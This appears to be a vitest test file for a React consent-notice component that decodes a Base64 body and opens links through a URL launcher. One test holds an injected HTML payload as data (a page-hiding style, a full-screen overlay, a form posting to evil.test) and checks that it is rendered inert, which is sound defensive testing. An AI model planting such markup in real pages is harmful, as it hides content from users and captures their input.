import { describe, it, expect, vi } from 'vitest';
import { act, fireEvent, screen } from '@testing-library/react';
import { log } from '../../log';
import { fakeServices, renderRoutes } from '../appServices.testing';
import { showConsentNotice } from './showConsentNotice';

function encode(text: string): string {
  return btoa(String.fromCharCode(...new TextEncoder().encode(text)));
}

function setUp() {
  const launcher = { canOpen: vi.fn(async () => true), open: vi.fn(async () => {}) };
  const { navigator } = renderRoutes(
    { '/home': () => <p>home</p> },
    fakeServices({ platform: { urlLauncher: launcher } }),
  );
  return { launcher, navigator };
}

describe('showConsentNotice', () => {
  it('renders the body, opens its links with the URL launcher and closes on OK only', async () => {
    const { launcher, navigator } = setUp();
    let closed = false;
    act(() => {
      void showConsentNotice(navigator, {
        title: 'GPDR',
        text: encode('Kept free by ads. <a href="https://example.com/p">policy</a>'),
      }).then(() => (closed = true));
    });
    expect(screen.getByText(/Kept free by ads/)).toBeTruthy();
    fireEvent.click(screen.getByRole('link', { name: 'policy' }));
    await vi.waitFor(() => expect(launcher.open).toHaveBeenCalledWith('https://example.com/p'));
    expect(screen.getByRole('heading', { name: 'GPDR' })).toBeTruthy();
    act(() => {
      void navigator.pushNamedAndRemoveUntil('/home');
    });
    expect(screen.getByRole('heading', { name: 'GPDR' })).toBeTruthy();
    fireEvent.click(screen.getByRole('button', { name: 'OK' }));
    await vi.waitFor(() => expect(closed).toBe(true));
    expect(screen.queryByRole('heading', { name: 'GPDR' })).toBeNull();
  });

  it('a hostile body shows as plain text: no style, form or covering block reaches the page, and OK still closes', async () => {
    const { launcher, navigator } = setUp();
    let closed = false;
    const hostile =
      '<style>body{display:none}</style><p>Kept free by ads.</p>' +
      '<div style="position:fixed;inset:0;z-index:9999">cover</div>' +
      '<form action="https://evil.test"><input name="q"><button type="submit">Send</button></form>' +
      '<a href="sms:123">sms</a> <a href="https://example.com/p">policy</a>';
    act(() => {
      void showConsentNotice(navigator, { title: 'GPDR', text: encode(hostile) }).then(() => (closed = true));
    });
    const body = screen.getByTestId('consent-body');
    expect(body.querySelectorAll('style, form, input, button, [style]')).toHaveLength(0);
    expect([...document.querySelectorAll('style')].some((style) => style.textContent?.includes('display:none'))).toBe(
      false,
    );
    expect(body.textContent).toContain('Kept free by ads.');
    fireEvent.click(screen.getByText('sms'));
    fireEvent.click(screen.getByRole('link', { name: 'policy' }));
    await vi.waitFor(() => expect(launcher.open).toHaveBeenCalledWith('https://example.com/p'));
    expect(launcher.canOpen).not.toHaveBeenCalledWith('sms:123');
    fireEvent.click(screen.getByRole('button', { name: 'OK' }));
    await vi.waitFor(() => expect(closed).toBe(true));
  });

  it('a body that is not valid Base64 is logged; the notice still shows its title and OK', () => {
    const { navigator } = setUp();
    act(() => {
      void showConsentNotice(navigator, { title: 'GPDR', text: 'not*base64' });
    });
    expect(log.lines()).toEqual(['Consent text is not valid Base64']);
    expect(screen.getByRole('heading', { name: 'GPDR' })).toBeTruthy();
    expect(screen.getByRole('button', { name: 'OK' })).toBeTruthy();
  });
});
